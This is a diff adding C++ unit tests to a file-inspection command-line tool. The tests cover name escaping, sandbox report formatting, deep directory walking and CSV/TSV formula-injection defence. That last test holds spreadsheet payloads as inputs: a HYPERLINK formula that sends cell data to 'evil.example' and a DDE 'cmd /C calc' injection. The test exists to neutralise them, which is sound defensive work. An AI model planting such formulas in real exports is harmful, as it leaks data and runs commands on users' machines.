@@ -7,7 +7,13 @@
 #include <sstream>
 #include <thread>
 
+#include <dirent.h>
+#include <fcntl.h>
+#include <sys/stat.h>
 #include <unistd.h>
+
+#include <climits>
+#include <cstring>
 
 #include <gtest/gtest.h>
 
@@ -15,6 +21,7 @@
 #include "cli/Escape.h"
 #include "cli/Output.h"
 #include "cli/Paths.h"
+#include "cli/SandboxFormat.h"
 #include "cli/Targets.h"
 #include "fakes/FakeFileSystem.h"
 
@@ -60,6 +67,78 @@ TEST(EscapeLine, ControlsAndReorderingCharacters) {
     }
 }
 
+// A name is bytes: what is not valid UTF-8 is shown as \xNN, the rest as EscapeLine shows it.
+TEST(EscapeName, InvalidBytesAndLineEscapes) {
+    struct Case {
+        std::string in;
+        std::string out;
+    };
+    const Case cases[] = {
+        {"plain.exe", "plain.exe"},
+        {"", ""},
+        {"bad\xff.exe", "bad\\xff.exe"},
+        {"\xc3\xa9t\xc3\xa9.exe", "\xc3\xa9t\xc3\xa9.exe"},
+        {"cut\xc3", "cut\\xc3"},
+        {"\xc3(", "\\xc3("},
+        {"\xed\xa0\x80", "\\xed\\xa0\\x80"},  // a UTF-16 surrogate written as UTF-8
+        {"\xf0\x9f\x98\x80 ok", "\xf0\x9f\x98\x80 ok"},
+        {"nl\n\xfe", "nl\\x0a\\xfe"},
+        {"rtl\xe2\x80\xae\xff", "rtl\\u{202E}\\xff"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.in);
+        EXPECT_EQ(EscapeName(c.in), c.out);
+    }
+}
+
+// The sandbox's object: the batch forms give exitMeaning as {name, text} like run.exitMeaning,
+// null for an absent Uninstall value, and cap both lists with the count left out; the earlier
+// form keeps its string, its "" and every entry. Text caps the lists the same way.
+TEST(SandboxFormat, BatchObjectAndCappedLists) {
+    SandboxReport report;
+    report.started = true;
+    report.exited = true;
+    report.exitCode = 3010;
+    report.windowsWatched = true;
+    for (std::size_t i = 0; i < kPrintedListCap + 5; ++i) {
+        report.uninstallEntries.push_back({"HKLM\\Uninstall\\App" + std::to_string(i), "64-bit",
+                                           "App", "", "", "", "uninst.exe", ""});
+        report.newFolders.push_back({"C:\\Program Files\\App" + std::to_string(i), 1, 2});
+    }
+    const nlohmann::ordered_json batch = SandboxToJson(report, u"", SandboxForm::Batch);
+    ASSERT_TRUE(batch["exitMeaning"].is_object()) << batch["exitMeaning"].dump();
+    EXPECT_EQ(batch["exitMeaning"]["name"], "success-reboot-required");
+    EXPECT_TRUE(batch["exitMeaning"]["text"].is_string());
+    EXPECT_EQ(batch["uninstallEntries"].size(), kPrintedListCap);
+    EXPECT_EQ(batch["uninstallEntriesLeftOut"], 5);
+    EXPECT_EQ(batch["newFolders"].size(), kPrintedListCap);
+    EXPECT_EQ(batch["newFoldersLeftOut"], 5);
+    const auto& entry = batch["uninstallEntries"][0];
+    EXPECT_EQ(entry["displayName"], "App");
+    EXPECT_TRUE(entry["displayVersion"].is_null());
+    EXPECT_TRUE(entry["quietUninstallString"].is_null());
+
+    const nlohmann::ordered_json earlier = SandboxToJson(report, u"");
+    EXPECT_TRUE(earlier["exitMeaning"].is_string());
+    EXPECT_EQ(earlier["uninstallEntries"].size(), kPrintedListCap + 5);
+    EXPECT_EQ(earlier["uninstallEntries"][0]["displayVersion"], "");
+    EXPECT_FALSE(earlier.contains("uninstallEntriesLeftOut"));
+
+    std::ostringstream text;
+    WriteSandboxText(text, report);
+    const std::string out = text.str();
+    auto count = [&](const std::string& what) {
+        std::size_t n = 0;
+        for (std::size_t at = out.find(what); at != std::string::npos; at = out.find(what, at + 1))
+            ++n;
+        return n;
+    };
+    EXPECT_EQ(count("\nUninstall entry: "), kPrintedListCap);
+    EXPECT_EQ(count("\nNew folder: "), kPrintedListCap);
+    EXPECT_NE(out.find("\nUninstall entries left out: 5\n"), std::string::npos);
+    EXPECT_NE(out.find("\nNew folders left out: 5\n"), std::string::npos);
+}
+
 TEST(TableRows, CsvAndTsvQuoting) {
     struct Case {
         std::vector<std::string> cells;
@@ -79,6 +158,59 @@ TEST(TableRows, CsvAndTsvQuoting) {
         WriteTsvRow(tsv, c.cells);
         EXPECT_EQ(csv.str(), c.csv);
         EXPECT_EQ(tsv.str(), c.tsv);
+    }
+}
+
+// Text cells that a spreadsheet would run get a leading quote in CSV and TSV, unless raw cells
+// are asked for; numbers, booleans and JSON are never changed, nor the header.
+TEST(TableRows, CellsThatCannotRun) {
+    struct Case {
+        std::string in;
+        std::string out;
+    };
+    const Case cells[] = {
+        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
+         "'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"},
+        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(1+1)", "'@SUM(1+1)"},
+        {"\tTAB", "'\tTAB"},
+        {"\rCR", "'\rCR"},
+        {"", ""},
+        {"plain", "plain"},
+        {"a=b", "a=b"},
+        {"'quoted", "'quoted"},
+        {" =spaced", " =spaced"},
+    };
+    for (const Case& c : cells) {
+        SCOPED_TRACE(c.in);
+        EXPECT_EQ(InertCell(c.in), c.out);
+    }
+    const nlohmann::ordered_json object = {
+        {"path", "=1+1"}, {"fileSize", -5}, {"dll", false}, {"key", "-q"}, {"installer", "@x"}};
+    const std::vector<std::string> columns = {"path", "fileSize", "dll", "key", "installer"};
+    struct Form {
+        OutputFormat format;
+        bool raw;
+        std::string out;
+    };
+    const Form forms[] = {
+        {OutputFormat::Csv, false, "path,fileSize,dll,key,installer\r\n'=1+1,-5,false,'-q,'@x\r\n"},
+        {OutputFormat::Tsv, false,
+         "path\tfileSize\tdll\tkey\tinstaller\n'=1+1\t-5\tfalse\t'-q\t'@x\n"},
+        {OutputFormat::Csv, true, "path,fileSize,dll,key,installer\r\n=1+1,-5,false,-q,@x\r\n"},
+        {OutputFormat::Tsv, true, "path\tfileSize\tdll\tkey\tinstaller\n=1+1\t-5\tfalse\t-q\t@x\n"},
+    };
+    for (const Form& form : forms) {
+        SCOPED_TRACE(form.raw);
+        std::ostringstream out;
+        PrinterOptions options{columns, true};
+        options.rawCells = form.raw;
+        const auto printer = MakePrinter(form.format, out, options);
+        printer->Begin();
+        printer->Print(Outcome{}, object);
+        printer->End();
+        EXPECT_EQ(out.str(), form.out);
     }
 }
 
@@ -232,6 +364,126 @@ TEST(WalkTargets, OrderLinksAndFailures) {
         EXPECT_EQ(paths, expected);
         EXPECT_EQ(CollectTargets({d}, {true, c.follow}).size(), c.paths.size());
     }
+    fs::remove_all(dir);
+}
+
+// Removes a tree from its descriptors (it may be too deep for a path).
+void RemoveTree(int at, const char* name) {
+    const int fd = ::openat(at, name, O_RDONLY | O_DIRECTORY | O_NOFOLLOW);
+    if (fd >= 0) {
+        DIR* dir = ::fdopendir(fd);
+        std::vector<std::string> names;
+        while (const dirent* entry = ::readdir(dir)) {
+            if (std::string_view(entry->d_name) != "." && std::string_view(entry->d_name) != "..")
+                names.emplace_back(entry->d_name);
+        }
+        for (const std::string& one : names) {
+            if (::unlinkat(::dirfd(dir), one.c_str(), 0) != 0)
+                RemoveTree(::dirfd(dir), one.c_str());
+        }
+        ::closedir(dir);
+    }
+    ::unlinkat(at, name, AT_REMOVEDIR);
+}
+
+// Makes `depth` nested folders named `name` below `at` and returns the deepest, open.
+int MakeChain(int at, const std::string& name, std::size_t depth) {
+    int fd = ::dup(at);
+    for (std::size_t i = 0; i < depth; ++i) {
+        ::mkdirat(fd, name.c_str(), 0700);
+        const int next = ::openat(fd, name.c_str(), O_RDONLY | O_DIRECTORY);
+        ::close(fd);
+        fd = next;
+    }
+    return fd;
+}
+
+// Deep trees and long paths lose nothing: files below 64 folders and past PATH_MAX are given,
+// in order, a long one with its open folder, which the target's file system opens; a folder
+// past the depth bound, and what is named like a program but is no regular file, are failures.
+TEST(WalkTargets, DeepTreesLongPathsAndTheDepthBound) {
+    namespace fs = std::filesystem;
+    const fs::path dir = fs::temp_directory_path() / ("tovalis-deep-" + std::to_string(getpid()));
+    fs::remove_all(dir);
+    fs::create_directories(dir);
+    const int top = ::open(dir.c_str(), O_RDONLY | O_DIRECTORY);
+    ASSERT_GE(top, 0);
+    auto touch = [](int at, const char* name, const char* text) {
+        const int fd = ::openat(at, name, O_WRONLY | O_CREAT | O_TRUNC, 0600);
+        ASSERT_GE(fd, 0);
+        ASSERT_EQ(::write(fd, text, std::strlen(text)), static_cast<ssize_t>(std::strlen(text)));
+        ::close(fd);
+    };
+    // a/x/x/.../x (70 deep) with a file at 3 and 70; l/LLL.../LLL (25 x 200 bytes) with one.
+    ::mkdirat(top, "a", 0700);
+    const int a = ::openat(top, "a", O_RDONLY | O_DIRECTORY);
+    const int three = MakeChain(a, "x", 3);
+    touch(three, "three.exe", "MZ");
+    const int seventy = MakeChain(three, "x", 67);
+    touch(seventy, "seventy.exe", "MZ");
+    ::mkdirat(top, "l", 0700);
+    const int l = ::openat(top, "l", O_RDONLY | O_DIRECTORY);
+    const std::string longName(200, 'L');
+    const int deepLong = MakeChain(l, longName, 25);
+    touch(deepLong, "long.exe", "MZ long");
+    ASSERT_EQ(::mkfifoat(top, "pipe.exe", 0600), 0);
+    ASSERT_EQ(::mkfifoat(top, "pipe.txt", 0600), 0);
+    for (int fd : {a, three, seventy, l, deepLong})
+        ::close(fd);
+
+    const std::string d = dir.string() + "/";
+    std::string x;
+    for (int i = 0; i < 3; ++i)
+        x += "x/";
+    std::string longPath;
+    for (int i = 0; i < 25; ++i)
+        longPath += longName + "/";
+    std::vector<std::string> paths;
+    std::vector<Target> kept;
+    WalkTargets({d}, {true, false}, [&](Target&& target) {
+        paths.push_back((target.failure ? "!" + target.failure->code + " " : "") + target.path);
+        kept.push_back(std::move(target));
+    });
+    std::string seventyPath = x;
+    for (int i = 3; i < 70; ++i)
+        seventyPath += "x/";
+    const std::vector<std::string> expected = {
+        d + "a/" + x + "three.exe", d + "a/" + seventyPath + "seventy.exe",
+        d + "l/" + longPath + "long.exe", "!not-regular " + d + "pipe.exe"};
+    EXPECT_EQ(paths, expected);
+    ASSERT_EQ(kept.size(), 4u);
+    EXPECT_FALSE(kept[0].folder) << "a short path is opened as it is";
+    ASSERT_TRUE(kept[2].folder);
+    EXPECT_GT(kept[2].path.size(), std::size_t{PATH_MAX});
+    EXPECT_EQ(kept[2].name, "long.exe");
+    TargetFileSystem files(kept[2]);
+    EXPECT_EQ(files.Stat(kept[2].path).kind, EntryKind::Regular);
+    EXPECT_EQ(files.Stat(kept[2].path).size, 7);
+    EXPECT_EQ(SniffFile(files, kept[2].path).kind, FileKind::Truncated);
+    EXPECT_EQ(RealFileSystem().Stat(kept[2].path).error, ENAMETOOLONG) << "why it is needed";
+    kept.clear();
+    RemoveTree(top, "a");
+    RemoveTree(top, "l");
+
+    // The depth bound: the folder past it is a failure, what is above it is walked.
+    const int bound = MakeChain(top, "d", kMaxWalkDepth + 2);
+    ::close(bound);
+    const int last = MakeChain(top, "d", kMaxWalkDepth);
+    touch(last, "last.exe", "MZ");
+    ::close(last);
+    std::vector<std::string> deep;
+    WalkTargets({d}, {true, false}, [&](Target&& target) {
+        deep.push_back((target.failure ? "!" + target.failure->code : std::string("ok")) + " " +
+                       std::to_string(target.path.size()));
+    });
+    const std::size_t base = d.size();
+    // "d" (the folder past the bound) before "last.exe" in the deepest folder walked.
+    EXPECT_EQ(deep, (std::vector<std::string>{
+                        "!too-deep " + std::to_string(base + 2 * (kMaxWalkDepth + 1) - 1),
+                        "ok " + std::to_string(base + 2 * kMaxWalkDepth + 8),
+                        "!not-regular " + std::to_string(base + 8)}));
+    RemoveTree(top, "d");
+    ::close(top);
     fs::remove_all(dir);
 }
 
